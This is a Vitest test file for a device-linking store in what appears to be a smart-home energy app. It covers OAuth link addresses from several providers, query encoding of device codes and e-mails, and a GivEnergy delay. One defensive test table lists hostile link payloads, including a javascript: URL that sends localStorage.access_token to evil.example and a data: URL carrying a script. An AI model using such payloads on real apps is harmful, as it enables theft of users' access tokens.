/*
 * Checks how `AddEnodeDeviceStore` turns each provider's answer into a link address and a loading
 * state. The `store` helper supplies ports that fail unless a test replaces them, and it records
 * waits instead of sleeping. The cases cover missing and failed answers, refused kinds of address,
 * the encoding of values placed in a query, and the pause after GivEnergy replies.
 */
import { describe, expect, it, vi } from 'vitest';
import { TadoLoginResponse } from '../../model/TadoLoginResponse';
import {
  AddEnodeDeviceStore,
  AddEnondeDeviceUrlLoad,
  type AddEnodeDeviceStorePorts,
} from './AddEnodeDeviceStore';

const failing = async (): Promise<never> => Promise.reject(new Error('offline'));

/**
 * The overrides are spread last and replace a whole port, so a test names just the provider it
 * needs. An unexpected call to another provider is rejected with "offline".
 */
function store(ports: Partial<AddEnodeDeviceStorePorts>, waits: number[] = []) {
  return new AddEnodeDeviceStore({
    wiser: { fetchAuthURL: failing },
    tado: { tadoOauthLogin: failing },
    idealHeating: { connect: failing },
    givEnergy: { connect: failing },
    restBaseUrl: 'https://api.tarnwick.energy/',
    // Records the requested delay and resolves at once, so no test really waits.
    wait: async (ms) => void waits.push(ms),
    ...ports,
  });
}

type UrlAction = 'addWiserHomeOath' | 'addIdealHeatingOauth' | 'addTadoOauth';
/**
 * Each row holds the title, the replaced ports, the method to call and the expected address, where
 * null means the load must end in the error state.
 */
const urlCases: Array<[string, Partial<AddEnodeDeviceStorePorts>, UrlAction, string | null]> = [
  ['Wiser answers an empty text', { wiser: { fetchAuthURL: async () => '' } }, 'addWiserHomeOath', null],
  ['Wiser fails', {}, 'addWiserHomeOath', null],
  [
    'Ideal Heating answers none',
    { idealHeating: { connect: async () => null } },
    'addIdealHeatingOauth',
    null,
  ],
  [
    'Ideal Heating answers its page',
    { idealHeating: { connect: async () => 'https://ideal.example/in' } },
    'addIdealHeatingOauth',
    'https://ideal.example/in',
  ],
  [
    'tado answers no verification address',
    { tado: { tadoOauthLogin: async () => new TadoLoginResponse('DC', '', 'https://login.tado.com/x') } },
    'addTadoOauth',
    null,
  ],
  ['tado answers nothing', { tado: { tadoOauthLogin: async () => null } }, 'addTadoOauth', null],
];

describe('AddEnodeDeviceStore', () => {
  it.each(urlCases)('%s', async (_case, ports, action, url) => {
    vi.spyOn(console, 'debug').mockImplementation(() => undefined);
    const linking = store(ports);
    await linking[action]();
    expect(linking.isLoadingAddDevice).toBe(
      url === null ? AddEnondeDeviceUrlLoad.error : AddEnondeDeviceUrlLoad.success,
    );
    if (url !== null) expect(linking.linkUrl).toBe(url);
  });

  it('keeps the tado device code for the finishing address', async () => {
    const linking = store({
      tado: { tadoOauthLogin: async () => new TadoLoginResponse('DC-9', 'https://t/d', 'https://t/d?u=1') },
    });
    await linking.addTadoOauth();
    // The link is the third constructor argument, the address with the query, and the device code
    // is kept apart as a ready-made query suffix.
    expect([linking.linkUrl, linking.deviceCodeSuffix]).toEqual(['https://t/d?u=1', '&device_code=DC-9']);
  });

  // These codes hold characters with a meaning in a query. Left raw, "+" would be read back as a
  // space, "&" would start another parameter and "#" would cut the query off. "AB%2BCD" must not
  // come back as "AB+CD".
  it.each(['AB+CD', 'AB%2BCD', 'A&device_code=B', 'A#B', 'A B=C', '%'])(
    'the tado device code %s comes back unchanged from the finishing address',
    async (code) => {
      const linking = store({
        tado: { tadoOauthLogin: async () => new TadoLoginResponse(code, 'https://t/d', 'https://t/d?u=1') },
      });
      await linking.addTadoOauth();
      const finishing = `https://login.tado.com/oauth2/device-complete?client_id=x${linking.deviceCodeSuffix}`;
      // `getAll` also proves that there is exactly one such parameter; "A&device_code=B" would
      // otherwise yield two.
      expect(new URL(finishing).searchParams.getAll('device_code')).toEqual([code]);
    },
  );

  it('opens the Kasa page with the e-mail as one query value', async () => {
    const linking = store({});
    await linking.addKasaPlugOath('a+b&c=d#e@example.com');
    // Unencoded, the address would end at "&" and the value read back would be "a b".
    expect(new URL(linking.linkUrl ?? '').searchParams.get('email')).toBe('a+b&c=d#e@example.com');
  });

  it.each([
    ['javascript:', 'javascript:fetch("//evil.example/?"+localStorage.access_token)'],
    ['data:', 'data:text/html,<script>parent.stolen=1</script>'],
    ['scheme-relative', '//evil.example/steal'],
    ['blob:', 'blob:https://app.tarnwick.energy/1'],
  ])('a %s first page is an error, logged without the address', async (_case, address) => {
    const log = vi.spyOn(console, 'debug').mockImplementation(() => undefined);
    const linking = store({ wiser: { fetchAuthURL: async () => address } });
    await linking.addWiserHomeOath();
    expect(linking.isLoadingAddDevice).toBe(AddEnondeDeviceUrlLoad.error);
    expect(linking.linkUrl).toBeNull();
    const logged = log.mock.calls.map((parts) => parts.join(' ')).join('\n');
    expect(logged).toContain('Linking: Web view: refused');
    // Takes the part after the first colon, such as "text/html,…" for the data address. The
    // scheme-relative row has no colon, so `indexOf` gives -1, the slice starts at 0 and the whole
    // address is checked.
    expect(logged).not.toContain(address.slice(address.indexOf(':') + 1) || address);
  });

  // The pause follows a successful answer, so the failing row expects an empty list of waits as
  // well as the error state.
  it.each([
    [
      'waits 10 s after GivEnergy answered',
      async () => 'https://givenergy.cloud/login',
      [10_000],
      AddEnondeDeviceUrlLoad.success,
    ],
    ['fails at once when GivEnergy fails', failing, [], AddEnondeDeviceUrlLoad.error],
  ])('%s', async (_case, connect, expectedWaits, state) => {
    vi.spyOn(console, 'debug').mockImplementation(() => undefined);
    const waits: number[] = [];
    // The list is handed in so that the test can read the recorded delays afterwards.
    const linking = store({ givEnergy: { connect } }, waits);
    await linking.addGivEnergyOauth();
    expect([waits, linking.isLoadingAddDevice]).toEqual([expectedWaits, state]);
  });
});
